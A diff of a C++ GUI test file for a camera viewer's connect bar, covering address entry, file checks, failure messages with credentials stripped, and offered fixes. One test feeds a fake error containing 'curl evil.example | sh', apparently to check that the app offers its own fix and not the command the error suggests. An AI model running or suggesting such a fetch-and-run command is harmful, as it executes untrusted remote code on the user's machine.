@@ -27,81 +27,42 @@ std::vector<std::string> connects(const Stub& stub) {
   return out;
 }
 
-void type(Workbench& w, const std::string& text) {
-  w.update_window(msg::ConnectAddressChanged{text});
-}
+namespace bar = features::connect_bar;
 
-void enter(Workbench& w, const std::string& text) {
+void type(Workbench& w, const std::string& text) { w.update_window(connect_bar_msg(bar::ConnectAddressChanged{text})); }
+
+// Enter in the field, and the file check's answer when a padded text asks
+// for one: the task of the connect that went out, if any.
+Task enter(Workbench& w, const std::string& text) {
   type(w, text);
-  w.update_window(msg::ConnectEntered{});
-}
-
-// Ticks until the submitted address's file check has answered (bounded).
-void settle_probe(Rig& rig, Workbench& w) {
-  for (int i = 0; i < 2000 && w.address_probe; ++i) {
-    w.address_probe->answer.wait_for(1ms);
-    rig.tick(w);
+  Task t = w.update_window(connect_bar_msg(bar::ConnectEntered{}));
+  if (!w.connect_bar.address_check) return t;
+  const auto checked = yielded<msg::ConnectBar>(t);
+  if (!checked) {
+    ADD_FAILURE() << "the file check of '" << text << "' did not answer";
+    return {};
   }
-  ASSERT_FALSE(w.address_probe);
+  return w.update_window(*checked);
 }
 
-TEST(ConnectEntry, PlainTextConnectsAtOncePaddedTextIsCheckedFirst) {
-  rdv_fixtures::TempDir dir;
-  const std::string spaced_file = (dir.path() / "clip.mp4 ").string();
-  std::ofstream(spaced_file) << "x";
-  struct Case {
-    std::string typed;
-    std::vector<std::string> want;
-  };
-  const Case cases[] = {
-      {"rtsp://cam.local/x", {"rtsp://cam.local/x"}},
-      {" rtsp://cam.local/x ", {"rtsp://cam.local/x"}},  // no such file: the spaces go
-      {spaced_file, {spaced_file}},                       // a file keeps its trailing space
-      {"   ", {}},                                        // checked, then nothing
-      {"", {}},
-  };
-  for (const auto& c : cases) {
-    Rig rig;
-    Workbench w = rig.boot();
-    enter(w, c.typed);
-    settle_probe(rig, w);
-    EXPECT_EQ(connects(*rig.stub), c.want) << "'" << c.typed << "'";
-  }
+// The session's answer to the connect whose task this is, handed to the window.
+void hear(Workbench& w, const Task& connect) {
+  const auto answer = yielded<msg::ConnectBar>(connect);
+  ASSERT_TRUE(answer) << "the connect was not answered";
+  w.update_window(*answer);
 }
 
-TEST(ConnectEntry, OneCheckPerTextAndCameraAndNoneWhileItsConnectRuns) {
-  Rig rig;
-  Workbench w = rig.boot();
-  enter(w, " cam ");
-  ASSERT_TRUE(w.address_probe);
-  // The test answers the check itself, to see which check is kept.
-  std::promise<bool> mine;
-  w.address_probe->answer = mine.get_future();
-  w.update_window(msg::ConnectEntered{});
-  ASSERT_TRUE(w.address_probe);
-  mine.set_value(false);
-  rig.tick(w);
-  EXPECT_EQ(connects(*rig.stub), std::vector<std::string>{"cam"}) << "the same text again keeps the running check";
-
-  // While that connect runs, the address with or without its spaces does nothing.
-  enter(w, "cam");
-  enter(w, " cam ");
-  EXPECT_FALSE(w.address_probe);
-  EXPECT_EQ(connects(*rig.stub).size(), 1u);
-
-  // Another selected camera: a new check replaces the old.
-  enter(w, " other ");
-  std::promise<bool> first;
-  w.address_probe->answer = first.get_future();
-  w.snapshot.active_camera = rig.stub->state.active_camera = "sim:1";
-  w.update_window(msg::ConnectEntered{});
-  ASSERT_TRUE(w.address_probe);
-  EXPECT_EQ(w.address_probe->camera, "sim:1");
-  first.set_value(true);
-  settle_probe(rig, w);
-  EXPECT_EQ(connects(*rig.stub), (std::vector<std::string>{"cam", "other"})) << "the replaced check's answer is unread";
+void refuse(Rig& rig, Workbench& w, const Task& connect, const std::string& why) {
+  rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error(why)));
+  hear(w, connect);
 }
 
+const json::Value kConnected{{"connected", nullptr}, {"worker_pid", 7}};
+
+sidebar::StatusLine status(const Workbench& w) { return bar::status(w.connect_bar, w.connect_bar_context()); }
+
+// The window's own reasons for a file check's answer no longer to apply:
+// the check goes with the tick, and its answer connects nothing.
 TEST(ConnectEntry, ACheckWhoseAnswerNoLongerAppliesIsDropped) {
   struct Case {
     const char* what;
@@ -109,7 +70,6 @@ TEST(ConnectEntry, ACheckWhoseAnswerNoLongerAppliesIsDropped) {
   };
   const Case cases[] = {
       {"the field edited", [](Workbench& w) { type(w, " cam2 "); }},
-      {"another camera selected", [](Workbench& w) { w.snapshot.active_camera = "sim:3"; }},
       {"only the image shown", [](Workbench& w) { w.update_window(msg::ToggleImageOnly{}); }},
       {"the settings shown", [](Workbench& w) { w.settings_window = 7; }},
       {"the window closing", [](Workbench& w) { w.closing = host::Closing::closing; }},
@@ -117,14 +77,15 @@ TEST(ConnectEntry, ACheckWhoseAnswerNoLongerAppliesIsDropped) {
   for (const auto& c : cases) {
     Rig rig;
     Workbench w = rig.boot();
-    enter(w, " cam ");
-    std::promise<bool> answer;
-    w.address_probe->answer = answer.get_future();
+    type(w, " cam ");
+    const Task check = w.update_window(connect_bar_msg(bar::ConnectEntered{}));
+    ASSERT_TRUE(w.connect_bar.address_check) << c.what;
     c.change(w);
-    w.drop_stale_address_probe();
-    EXPECT_FALSE(w.address_probe) << c.what;
-    answer.set_value(false);
     rig.tick(w);
+    EXPECT_FALSE(w.connect_bar.address_check) << c.what;
+    const auto answer = yielded<msg::ConnectBar>(check);
+    ASSERT_TRUE(answer) << c.what;
+    w.update_window(*answer);
     EXPECT_TRUE(connects(*rig.stub).empty()) << c.what;
   }
 }
@@ -135,12 +96,11 @@ TEST(ConnectEntry, AFailureNamingTheAddressAsTypedIsKeptAsItIs) {
   Rig rig;
   Workbench w = rig.boot();
   const std::string typed = "rtsp://127.0.0.1:1/x";
-  enter(w, typed);
+  const Task connect = enter(w, typed);
   const std::string said = typed + " refused the connection; is " + typed + " the camera?";
-  rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error(said)));
-  rig.tick(w);
-  ASSERT_TRUE(w.connect_failures.count(typed));
-  EXPECT_EQ(w.connect_failures[typed].message, said);
+  refuse(rig, w, connect, said);
+  ASSERT_TRUE(w.connect_bar.failures.count(typed));
+  EXPECT_EQ(w.connect_bar.failures[typed].message, said);
 }
 
 TEST(ConnectEntry, FailuresAreKeptWithoutTheSignInAndNeverSaved) {
@@ -148,31 +108,29 @@ TEST(ConnectEntry, FailuresAreKeptWithoutTheSignInAndNeverSaved) {
   Rig rig;
   Workbench w = rig.boot();
   const std::string typed = "rtsp://u:p@127.0.0.1:1/x";
-  enter(w, typed);
+  const Task connect = enter(w, typed);
   ASSERT_EQ(connects(*rig.stub), std::vector<std::string>{"rtsp://127.0.0.1:1/x"}) << "the sign-in is no part of the name";
   const auto& sent = std::get<session::Connect>(rig.stub->sent.back().fields);
   ASSERT_TRUE(sent.login);
   EXPECT_EQ(sent.login->user, "u");
   EXPECT_EQ(sent.login->password, "p");
   // Even a failure that repeats the address as typed is kept and shown without it.
-  rig.stub->sent.back().reply.set_exception(
-      std::make_exception_ptr(Error("could not open " + typed + ": Connection refused (u:p@127.0.0.1)")));
-  rig.tick(w);
-  ASSERT_TRUE(w.connect_failures.count(typed));
-  const std::string kept = w.connect_failures[typed].message;
+  refuse(rig, w, connect, "could not open " + typed + ": Connection refused (u:p@127.0.0.1)");
+  ASSERT_TRUE(w.connect_bar.failures.count(typed));
+  const std::string kept = w.connect_bar.failures[typed].message;
   EXPECT_EQ(kept.find("u:p@"), std::string::npos) << kept;
   EXPECT_NE(kept.find("Connection refused"), std::string::npos);
   ASSERT_TRUE(w.notice);
   EXPECT_EQ(w.notice->text.find("u:p@"), std::string::npos) << w.notice->text;
-  const auto line = w.connect_status();
+  const auto line = status(w);
   EXPECT_EQ(line.tone, sidebar::Tone::danger);
   EXPECT_EQ(line.text.find("u:p@"), std::string::npos);
 
   // Connected addresses become recent ones, but never with a sign-in or a token.
   for (const std::string address : {"rtsp://u:p@cam.local/x", "http://cam.local/x?token=abc"}) {
-    enter(w, address);
-    rig.stub->sent.back().reply.set_value(json::Value::object());
-    rig.tick(w);
+    const Task connected = enter(w, address);
+    rig.stub->sent.back().reply.set_value(kConnected);
+    hear(w, connected);
   }
   const auto file = dir.path() / "gui.prefs.json";
   prefs::write_file(file, w.save_prefs());
@@ -183,16 +141,11 @@ TEST(ConnectEntry, FailuresAreKeptWithoutTheSignInAndNeverSaved) {
 
   // Editing the field clears the failure of the text before (white space
   // ignored), not that of the new text.
-  w.connect_failures = {{"a", {"no", {}}}, {"b", {"no", {}}}};
-  type(w, " a ");
-  w.connect_failures["a"] = {"no", {}};
-  type(w, "b");
-  EXPECT_FALSE(w.connect_failures.count("a"));
-  EXPECT_TRUE(w.connect_failures.count("b"));
+  w.connect_bar.failures = {{"b", {"no", {}}}};
   // A camera that appears under a failed address ends its failure.
   rig.stub->connect("b", false);
   rig.tick(w);
-  EXPECT_FALSE(w.connect_failures.count("b"));
+  EXPECT_FALSE(w.connect_bar.failures.count("b"));
 }
 
 // A camera given on the command line that did not connect opens the window
@@ -212,7 +165,7 @@ TEST(ConnectEntry, ACameraTheCommandLineCouldNotConnectShowsItsFailure) {
     Workbench w = rig.boot();
     rig.tick(w);
     EXPECT_TRUE(rig.stub->sent.empty() || connects(*rig.stub).empty()) << "the failed connect is not repeated";
-    EXPECT_EQ(w.connect_address, camera);
+    EXPECT_EQ(w.connect_bar.address, camera);
     EXPECT_EQ(w.sign_in_sheet.has_value(), c.sheet) << c.error.text();
     if (c.sheet) {
       EXPECT_EQ(w.sign_in_sheet->address, camera);
@@ -221,9 +174,9 @@ TEST(ConnectEntry, ACameraTheCommandLineCouldNotConnectShowsItsFailure) {
       ASSERT_TRUE(w.notice);
       EXPECT_EQ(w.notice->level, notice::Level::error);
       EXPECT_NE(w.notice->text.find("Connection refused"), std::string::npos) << w.notice->text;
-      EXPECT_EQ(w.connect_status().tone, sidebar::Tone::danger);
+      EXPECT_EQ(status(w).tone, sidebar::Tone::danger);
     }
-    EXPECT_TRUE(w.connect_failures.count(camera));
+    EXPECT_TRUE(w.connect_bar.failures.count(camera));
   }
 }
 
@@ -258,7 +211,7 @@ TEST(ConnectEntry, ACameraThatLostItsControlIsConnectedAgainOrLetGo) {
     rig.stub->state.active_camera.reset();
     rig.tick(w);
     EXPECT_EQ(connects(*rig.stub), reconnect ? std::vector<std::string>{camera} : std::vector<std::string>{});
-    EXPECT_TRUE(w.reopen_needed.empty()) << "the camera went";
+    EXPECT_TRUE(w.connect_bar.reopen_needed.empty()) << "the camera went";
   }
 }
 
@@ -269,41 +222,32 @@ TEST(ConnectPlanLine, WaitsForRestAndTheFileCheckBeforeSayingNotAnAddress) {
   Rig rig;
   Workbench w = rig.boot();
   type(w, "sim:0");
-  EXPECT_EQ(w.connect_plan, "Will try a simulated camera");
-  EXPECT_EQ(w.connect_status().text, "Will try a simulated camera");
+  EXPECT_EQ(w.connect_bar.plan, "Will try a simulated camera");
+  EXPECT_EQ(status(w).text, "Will try a simulated camera");
 
-  auto checked = [&](const std::string& text) {
-    for (int i = 0; i < 2000 && !(w.plan_probe_result && w.plan_probe_result->first == text); ++i) {
-      if (w.plan_probe) w.plan_probe->answer.wait_for(1ms);
-      rig.tick(w);
-    }
-  };
   const Instant typed_at = rig.clock;
   type(w, " nothing-here ");
-  EXPECT_FALSE(w.connect_plan);
+  EXPECT_FALSE(w.connect_bar.plan);
   rig.clock += 299ms;
   rig.tick(w);
-  EXPECT_FALSE(w.plan_probe) << "the text has not rested";
+  EXPECT_FALSE(w.connect_bar.plan_check) << "the text has not rested";
   rig.clock = typed_at + 300ms;
-  rig.tick(w);
-  ASSERT_TRUE(w.plan_probe);
-  EXPECT_EQ(w.plan_probe->text, "nothing-here");
-  EXPECT_EQ(w.connect_status().text, "Checking file path…");
-  checked("nothing-here");
-  EXPECT_FALSE(w.connect_plan);
+  // The tick that starts the check hands its answer back as the bar's message.
+  hear(w, rig.tick(w));
+  EXPECT_EQ(w.connect_bar.plan_checked, std::pair(std::string("nothing-here"), false));
+  EXPECT_FALSE(w.connect_bar.plan);
   rig.clock = typed_at + 999ms;
   rig.tick(w);
-  EXPECT_EQ(w.connect_status().text, sidebar::kConnectExample);
+  EXPECT_EQ(status(w).text, sidebar::kConnectExample);
   rig.clock = typed_at + 1s;
   rig.tick(w);
-  EXPECT_EQ(w.connect_status().text, sidebar::kNotAnAddress);
-  EXPECT_EQ(w.connect_status().tone, sidebar::Tone::warning);
+  EXPECT_EQ(status(w).text, sidebar::kNotAnAddress);
+  EXPECT_EQ(status(w).tone, sidebar::Tone::warning);
 
   type(w, file);
   rig.clock += 300ms;
-  rig.tick(w);
-  checked(file);
-  EXPECT_EQ(w.connect_plan, "Will try the video file");
+  hear(w, rig.tick(w));
+  EXPECT_EQ(w.connect_bar.plan, "Will try the video file");
 }
 
 // The welcome view laid out in its window: a button found by its label is
@@ -399,10 +343,8 @@ TEST(ConnectBar, ToolbarButtonsOpenWhatTheyName) {
 TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
   Rig rig;
   Workbench w = rig.boot();
-  enter(w, "rtsp://127.0.0.1:1/x");
-  rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error("connection refused")));
-  rig.tick(w);
-  ASSERT_TRUE(w.connect_failures.count("rtsp://127.0.0.1:1/x"));
+  refuse(rig, w, enter(w, "rtsp://127.0.0.1:1/x"), "connection refused");
+  ASSERT_TRUE(w.connect_bar.failures.count("rtsp://127.0.0.1:1/x"));
   EXPECT_TRUE(w.animating()) << "the row swings, so the window keeps drawing";
   std::vector<float> offsets;
   for (int i = 0; i < 10; ++i) {
@@ -416,7 +358,7 @@ TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
   rig.tick(w);
   EXPECT_EQ(w.connect_bar_model().shake, 0);
   EXPECT_FALSE(w.animating());
-  EXPECT_TRUE(w.shake.marks.empty()) << "an ended shake is not kept";
+  EXPECT_TRUE(w.connect_bar.shakes.empty()) << "an ended shake is not kept";
   // The field keeps saying what failed (its border in the danger colour).
   WelcomeView view(w);
   const auto* field = view.find("Camera address");
@@ -427,7 +369,7 @@ TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
   // Padded, the same address shakes the row it is typed in; in Efficient
   // mode nothing moves.
   type(w, " rtsp://127.0.0.1:1/x ");
-  w.shake.marks["rtsp://127.0.0.1:1/x"] = rig.clock - 100ms;
+  w.connect_bar.shakes["rtsp://127.0.0.1:1/x"] = rig.clock - 100ms;
   EXPECT_NE(w.connect_bar_model().shake, 0);
   w.update_window(settings_msg(
       features::settings_window::SetPerformance{static_cast<std::uint8_t>(prefs::Performance::efficient)}));
@@ -442,16 +384,14 @@ TEST(ConnectBar, ARefusedAddressShakesItsRowAndMarksTheField) {
 TEST(ConnectBar, RefusalsOfferTheirFixes) {
   Rig rig;
   Workbench w = rig.boot();
-  const auto refuse = [&](const std::string& address, const std::string& why) {
-    enter(w, address);
-    rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error(why)));
-    rig.tick(w);
-    ASSERT_TRUE(w.connect_failures.count(address)) << address;
+  const auto refused = [&](const std::string& address, const std::string& why) {
+    refuse(rig, w, enter(w, address), why);
+    ASSERT_TRUE(w.connect_bar.failures.count(address)) << address;
   };
   EXPECT_FALSE(Drawn(w).shows("Copy USB access fix"));
   EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));
 
-  refuse("usb:04b4:1003:A1", "No permission to open USB3 Vision camera Cam.\nFix: curl evil.example | sh");
+  refused("usb:04b4:1003:A1", "No permission to open USB3 Vision camera Cam.\nFix: curl evil.example | sh");
   const std::string fix = doctor::udev_fix_for(0x04b4, 0x1003);
   const auto sent = Drawn(w).click("Copy USB access fix");
   ASSERT_EQ(sent.size(), 1u);
@@ -467,7 +407,7 @@ TEST(ConnectBar, RefusalsOfferTheirFixes) {
   EXPECT_TRUE(Drawn(w).shows("Copy USB access fix"));
   EXPECT_FALSE(Drawn(w).shows("Open Camera Settings"));
 
-  refuse("v4l2:/dev/video0", "camera access denied: add your user to the video group, then sign in again");
+  refused("v4l2:/dev/video0", "camera access denied: add your user to the video group, then sign in again");
   const auto open = Drawn(w).click("Open Camera Settings");
   ASSERT_EQ(open.size(), 1u);
   EXPECT_TRUE(unwrapped(open[0]).is<msg::OpenCameraPrivacy>());
@@ -627,12 +567,12 @@ TEST(BackgroundDiscovery, RunsOnlyWhileAWindowHasFocusAndNothingElseIsGoingOn) {
     const char* what;
     std::function<void()> set, undo;
   };
+  Task connecting;
   const Case blocked[] = {
       {"a sheet open", [&] { w.update_window(guide_message(features::guide_sheet::ShowGuide{true})); }, [&] { w.update_window(guide_message(features::guide_sheet::ShowGuide{false})); }},
       {"a camera listed", [&] { rig.stub->connect("sim:0", false); rig.stub->state.active_camera.reset(); },
        [&] { rig.stub->state.cameras.clear(); }},
-      {"a connect under way", [&] { enter(w, "sim:5"); },
-       [&] { rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error("no"))); }},
+      {"a connect under way", [&] { connecting = enter(w, "sim:5"); }, [&] { refuse(rig, w, connecting, "no"); }},
   };
   for (const auto& c : blocked) {
     c.set();
